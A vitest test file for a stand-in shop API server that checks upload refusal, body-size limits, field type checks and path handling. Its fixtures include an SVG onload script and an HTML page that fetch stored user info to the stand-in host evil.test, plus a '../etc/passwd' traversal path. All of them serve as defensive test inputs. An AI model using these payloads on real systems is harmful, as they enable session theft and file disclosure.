// @vitest-environment node
import { describe, it, expect, beforeAll, afterAll } from 'vitest'
import { mkdtempSync, mkdirSync, rmSync, writeFileSync } from 'node:fs'
import { tmpdir } from 'node:os'
import { join } from 'node:path'
import { useStandIn } from './standinHarness'
import { loadApiUrls } from '../../server/registry'
import { createStandIn, MAX_BODY_BYTES, UPLOAD_PATH } from '../../server/app'
import { MAX_PICTURE_BYTES } from '../../server/pictures'

/**
 * The fixtures go back before each test, so a picture kept, a pay password set or a cancellation
 * filed in one test is gone in the next. The checks for an empty upload map and an empty pay
 * password depend on that.
 */
const harness = useStandIn({ resetEach: true })
const json = { 'content-type': 'application/json' }
/**
 * The empty pay_password is deliberate: the tests that set one need a member who starts without
 * it.
 */
const member = () => harness.member({ mobile: '13700000000', password: 'abc123', pay_password: '' })
/**
 * Reads the server's own state instead of an answer, so a test can prove what was really kept. The
 * member must have logged in first, otherwise find gives undefined and reading a field from it
 * throws.
 */
const stored = () => [...harness.standIn.state.users.values()].find((u) => u.mobile === '13700000000')!

// --- pictures -----------------------------------------------------------------
const bytes = (...parts: (number[] | string)[]) => new Uint8Array(parts.flatMap((p) => (typeof p === 'string' ? [...Buffer.from(p)] : p)))
/**
 * Just the opening bytes are those of a PNG and the rest is plain text, so the uploads that
 * succeed with it rely on the server not decoding the whole picture.
 */
const PNG = bytes([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a], 'rest of a png')
const JPEG = bytes([0xff, 0xd8, 0xff, 0xe0], 'rest of a jpeg')
const GIF = bytes('GIF89a', [1, 0, 1, 0])
/**
 * The telling part comes in two pieces, with four other bytes between them, so looking at the
 * first four bytes alone is not enough to recognise a webp.
 */
const WEBP = bytes('RIFF', [0x24, 0, 0, 0], 'WEBPVP8 ')
const SVG = bytes('<svg xmlns="http://www.w3.org/2000/svg" onload="alert(localStorage.getItem(\'mv:USER_INFO\'))"/>')
const HTML = bytes('<!doctype html><script>fetch("//evil.test/?t="+localStorage.getItem("mv:USER_INFO"))</script>')

/**
 * The declared type travels in the Blob, apart from the bytes, so a test can make the two
 * disagree. A null file sends a text value under the same field name, and a null token leaves the
 * header out, which is a different case from a token nobody owns.
 */
async function upload(file: Uint8Array<ArrayBuffer> | null, type: string, token: string | null) {
  const form = new FormData()
  if (file) form.append('file', new Blob([file], { type }), 'photo')
  else form.append('file', 'not a file')
  // No content-type is set here because the multipart boundary has to be generated from the form;
  // a fixed header would leave the server unable to split the body.
  const r = await harness.standIn.app.request('/api' + UPLOAD_PATH, { method: 'POST', body: form, headers: token ? { 'user-token': token } : {} })
  return { status: r.status, env: (await r.json()) as { code: number; msg: string; data: { url: string } | null } }
}

describe('picture upload', () => {
  // The last column is the envelope code: 401 where no member is recognised, 0 where the member is
  // known but the file is refused.
  it.each([
    ['no token', PNG, 'image/png', null, 401],
    ['an unknown token', PNG, 'image/png', 'nobody', 401],
    ['no file', null, '', 'member', 0],
    ['a text file', bytes('hello'), 'text/plain', 'member', 0],
    ['an SVG', SVG, 'image/svg+xml', 'member', 0],
    ['an SVG named a png', SVG, 'image/png', 'member', 0],
    ['an HTML page named a png', HTML, 'image/png', 'member', 0],
    ['an HTML page without a type', HTML, '', 'member', 0],
    ['png bytes declared as HTML', PNG, 'text/html', 'member', 0],
    ['a png over the size cap', new Uint8Array([...PNG, ...new Uint8Array(MAX_PICTURE_BYTES)]), 'image/png', 'member', 0],
  ] as const)('refuses %s and keeps nothing', async (_, file, type, who, code) => {
    // The table is built while tests are being collected, before the server exists, so 'member' is
    // only a marker that is swapped for a real token here.
    const token = who === 'member' ? await member() : who
    const { status, env } = await upload(file, type, token)
    // Refusals travel in the envelope, so the HTTP status stays 200 even when the code is 401.
    expect(status).toBe(200)
    expect(env).toMatchObject({ code, data: null })
    expect(env.msg).not.toBe('')
    // Checked in the state because a refusing answer alone would not show that a file had been
    // stored before the refusal.
    expect(harness.standIn.state.uploads.size).toBe(0)
  })

  it('answers a body over the upload limit with a 413 envelope', async () => {
    // Two limits are in play. The oversized png in the table above is 21 bytes past the picture
    // cap and gets status 200 with code 0; this one is 204800 bytes past it, which exceeds the
    // limit for the whole body and gets 413.
    const { status, env } = await upload(new Uint8Array(MAX_PICTURE_BYTES + 200 * 1024), 'image/png', await member())
    expect(status).toBe(413)
    expect(env).toMatchObject({ code: 0, msg: '请求内容过大' })
  })

  // The third column is the type sent and the fourth the type expected back; they differ in the
  // last two rows.
  it.each([
    ['a png', PNG, 'image/png', 'image/png'],
    ['a jpeg', JPEG, 'image/jpeg', 'image/jpeg'],
    ['a gif', GIF, 'image/gif', 'image/gif'],
    ['a webp', WEBP, 'image/webp', 'image/webp'],
    // the bytes decide what it is served as
    ['a jpeg named a png', JPEG, 'image/png', 'image/jpeg'],
    ['a png without a type', PNG, '', 'image/png'],
  ])('takes %s, served as its type with nosniff', async (_, file, type, served) => {
    const { env } = await upload(file, type, await member())
    expect(env.code).toBe(1)
    // The answer holds an absolute address, while the in-process app needs just its path. No token
    // is sent, so pictures must be readable without a login.
    const r = await harness.standIn.app.request(new URL(env.data!.url).pathname)
    expect(r.status).toBe(200)
    expect(r.headers.get('content-type')).toBe(served)
    expect(r.headers.get('x-content-type-options')).toBe('nosniff')
    // Only the sandbox directive is pinned, so the rest of the policy may change without breaking
    // this test.
    expect(r.headers.get('content-security-policy')).toContain('sandbox')
    expect(new Uint8Array(await r.arrayBuffer())).toEqual(file)
  })

  it('answers an unknown picture with a 404 envelope', async () => {
    const r = await harness.standIn.app.request('/uploads/0000')
    expect(r.status).toBe(404)
    expect((await r.json()).code).toBe(404)
  })
})

// --- bodies -----------------------------------------------------------------------
describe('request bodies', () => {
  const post = (key: string, body: string) => harness.standIn.app.request('/api' + harness.path[key], { method: 'POST', body, headers: json })
  // The frame without padding is 25 characters, so a size of 1000 gets 975 letters and the text
  // comes out at exactly 1000. It is all ASCII, so characters equal bytes. A size below 25 makes
  // repeat throw.
  const padded = (size: number) => JSON.stringify({ module: 'app', pad: 'x'.repeat(size - '{"module":"app","pad":""}'.length) })

  it('refuses a body over the limit with a 413 envelope, and takes one at the limit', async () => {
    const over = await post('postSystemSetting', padded(MAX_BODY_BYTES + 1))
    expect(over.status).toBe(413)
    expect(await over.json()).toMatchObject({ code: 0, msg: '请求内容过大' })
    // Together with the case above this pins the boundary: exactly the limit passes, one byte more
    // does not.
    const at = await post('postSystemSetting', padded(MAX_BODY_BYTES))
    expect(await at.json()).toMatchObject({ code: 1 })
  })

  it('refuses a streamed body over the limit, which names no length', async () => {
    // A stream carries no content-length, so the server has to count while reading. Node demands
    // duplex 'half' for a streamed request body, and the cast lets that option through the type
    // check.
    const r = await harness.standIn.app.request('/api' + harness.path.postSystemSetting, {
      method: 'POST',
      body: new Blob([padded(MAX_BODY_BYTES + 1)]).stream(),
      headers: json,
      duplex: 'half',
    } as RequestInit)
    expect(r.status).toBe(413)
  })
})

// --- field types ----------------------------------------------------------------------
const NOT_TEXT = [
  ['a list', ['123456']],
  ['a record', { value: '123456' }],
  ['a flag', true],
] as const

// key, the field, the rest of a body that would otherwise pass
const TEXT_FIELDS: [string, string, Record<string, unknown>][] = [
  ['postUserSet_pay_password', 'set_pay_password', {}],
  ['postUserUpdate_old_password', 'pay_password', {}],
  ['postUserUpdate_pay_password', 'new_pay_password', { pay_password: '123456' }],
  ['postUserUpdate_pay_password', 'code', { pay_password: '654321', mobile: '13700000000', type: '5' }],
  ['cancelAccountSub', 'unset_type', {}],
  ['cancelAccountSub', 'unset_reason', { unset_type: '不再使用该账号' }],
  ['postAccountLogin', 'password', { mobile: '13700000000' }],
  ['postAccountLogin', 'mobile', { password: 'abc123' }],
  ['getSmsSend', 'mobile', { type: '3' }],
  ['postMobilelogin', 'code', { mobile: '13700000000', type: '3' }],
  ['postForgetPasswordCode', 'old_password', { password: 'abc456', repeat_password: 'abc456' }],
  ['GetVerifyCode', 'type', { mobile: '13700000000' }],
  ['editUserinfo', 'user_nickname', {}],
  ['editUserinfo', 'avatar', {}],
  ['feedbackAdd', 'thumb', { type_name: '功能异常', body: '打不开' }],
  ['postSystemSetting', 'module', {}],
  ['pageIndex', 'type', {}],
  ['postBannerLists', 'type', {}],
  ['postGoodsLists', 'keyword', {}],
  ['postGoodsDetail', 'id', {}],
  ['postEvaluateList', 'filter_type', { product_id: 101 }],
  ['postUpdateCartNumber', 'num', { product_id: 105 }],
]

describe('field types', () => {
  // Each wrong value is crossed with each of the 22 field rows, giving 66 tests.
  describe.each(NOT_TEXT)('%s where text belongs', (_, value) => {
    it.each(TEXT_FIELDS)('%s.%s answers a failure envelope', async (key, field, rest) => {
      // The tested field is spread last so that it overrides a field of the same name in the rest.
      // A real member's token keeps a login refusal from hiding the format check.
      const r = await harness.call(key, { ...rest, [field]: value }, await member())
      // The message must name the field, so a refusal for another reason with the same code 0 does
      // not pass.
      expect(r).toMatchObject({ code: 0, msg: `参数${field}格式错误`, data: null })
    })
  })

  it('a list in a checkout line is refused like one in the body', async () => {
    // The outer list is legitimate here; the fault sits one level down, and the message names the
    // inner field, not goods_list.
    const r = await harness.call('postPreOrderInfo', { goods_list: [{ product_id: [105], num: 1 }] }, await member())
    expect(r).toMatchObject({ code: 0, msg: '参数product_id格式错误' })
  })

  it('a list sets no pay password; the same digits as text do', async () => {
    const token = await member()
    // Turning ['123456'] into a string gives '123456', so a check that converts first would let
    // the list through. The stored value is therefore compared after both attempts.
    expect((await harness.call('postUserSet_pay_password', { set_pay_password: ['123456'] }, token)).code).toBe(0)
    expect(stored().pay_password).toBe('')
    expect((await harness.call('postUserSet_pay_password', { set_pay_password: '123456' }, token)).code).toBe(1)
    expect(stored().pay_password).toBe('123456')
  })

  it('a list files no cancellation; the same reason as text does', async () => {
    const token = await member()
    expect((await harness.call('cancelAccountSub', { unset_type: ['不再使用该账号'] }, token)).code).toBe(0)
    // Asked between the two attempts to show that the refused one left no application behind.
    expect(await harness.call('postCancelInfo', {}, token)).toMatchObject({ code: 0, msg: '暂无注销申请' })
    expect((await harness.call('cancelAccountSub', { unset_type: '不再使用该账号' }, token)).code).toBe(1)
    expect(await harness.call('postCancelInfo', {}, token)).toMatchObject({ code: 1, data: { unset_type: '不再使用该账号' } })
  })

  it('numbers still read as text', async () => {
    const r = await harness.call('postGoodsDetail', { id: 101 })
    expect(r).toMatchObject({ code: 1, data: { id: 101 } })
  })
})

// --- the record of requests --------------------------------------------------------------
describe('the record of requests', () => {
  it('keeps nothing and opens no controls without the test controls', async () => {
    const { apiUrls, keysByPath } = await loadApiUrls()
    // A second server is needed because the harness builds its own with the test controls switched
    // on.
    const plain = createStandIn({ apiUrls, keysByPath })
    const r = await plain.app.request('/api' + apiUrls.postSystemSetting, { method: 'POST', body: '{"module":"app"}', headers: json })
    expect((await r.json()).code).toBe(1)
    // The request was answered with code 1 just before, so an empty record means it was not kept,
    // not that it failed to arrive.
    expect(plain.requests).toEqual([])
    expect((await plain.app.request('/__test/requests')).status).toBe(404)
  })

  it('keeps only the newest with them, up to its limit', async () => {
    const { apiUrls, keysByPath } = await loadApiUrls()
    const limit = 40
    const small = createStandIn({ apiUrls, keysByPath, test: true, recordLimit: limit })
    // Sends n from 0 to 44, one at a time so that the order is fixed. With a limit of 40 the first
    // five drop out and 5 to 44 remain, oldest first.
    for (let i = 0; i < limit + 5; i++)
      await small.app.request('/api' + apiUrls.postSystemSetting, { method: 'POST', body: JSON.stringify({ module: 'app', n: i }), headers: json })
    const seen = (await (await small.app.request('/__test/requests')).json()) as { body: { n: number } }[]
    expect(seen.map((r) => r.body.n)).toEqual(Array.from({ length: limit }, (_, i) => i + 5))
  })
})

// --- the built app's paths ------------------------------------------------------------------
describe('paths of the built app', () => {
  // Created while the describe body runs, so the path is ready for both hooks; the random suffix
  // keeps parallel runs apart.
  const dist = mkdtempSync(join(tmpdir(), 'standin-dist-'))
  let app: ReturnType<typeof createStandIn>['app']
  beforeAll(async () => {
    writeFileSync(join(dist, 'index.html'), '<!doctype html><div id="app"></div>')
    mkdirSync(join(dist, 'assets'))
    writeFileSync(join(dist, 'assets', 'app.js'), 'console.log(1)')
    const { apiUrls, keysByPath } = await loadApiUrls()
    // The build files are written before this, so the server finds them whether it reads them at
    // creation or on request.
    app = createStandIn({ apiUrls, keysByPath, staticDir: dist }).app
  })
  afterAll(() => rmSync(dist, { recursive: true, force: true }))

  // Broken escapes such as a cut-off %E0%A4%A, %ZZ or a bare % make decodeURIComponent throw.
  // These paths, and the one with escaped dots, must still end at the app's page with status 200.
  it.each([
    '/pages/goods/detail%E0%A4%A?x=1',
    '/pages/goods/detail?id=%E0%A4%A',
    '/pages/%ZZ',
    '/%',
    '/assets/%E0%A4%A.js',
    '/pages/%2e%2e/%2e%2e/etc/passwd',
  ])('%s gets the app', async (p) => {
    const r = await app.request(p)
    expect(r.status).toBe(200)
    expect(r.headers.get('content-type')).toContain('text/html')
    expect(await r.text()).toContain('<div id="app">')
  })

  it('a file of the build is served as itself', async () => {
    const r = await app.request('/assets/app.js')
    expect(r.headers.get('content-type')).toContain('text/javascript')
    expect(await r.text()).toBe('console.log(1)')
  })

  it.each([
    ['/api/v1/%E0%A4%A', 404],
    ['/uploads/%E0%A4%A', 404],
  ])('%s answers an envelope, not a crash', async (p, status) => {
    // A GET request may not have a body, since the Request constructor throws on one, so the body
    // is left undefined for the uploads path.
    const r = await app.request(p, { method: p.startsWith('/api') ? 'POST' : 'GET', body: p.startsWith('/api') ? '{}' : undefined, headers: json })
    expect(r.status).toBe(status)
    expect((await r.json()).code).toBe(status)
  })
})
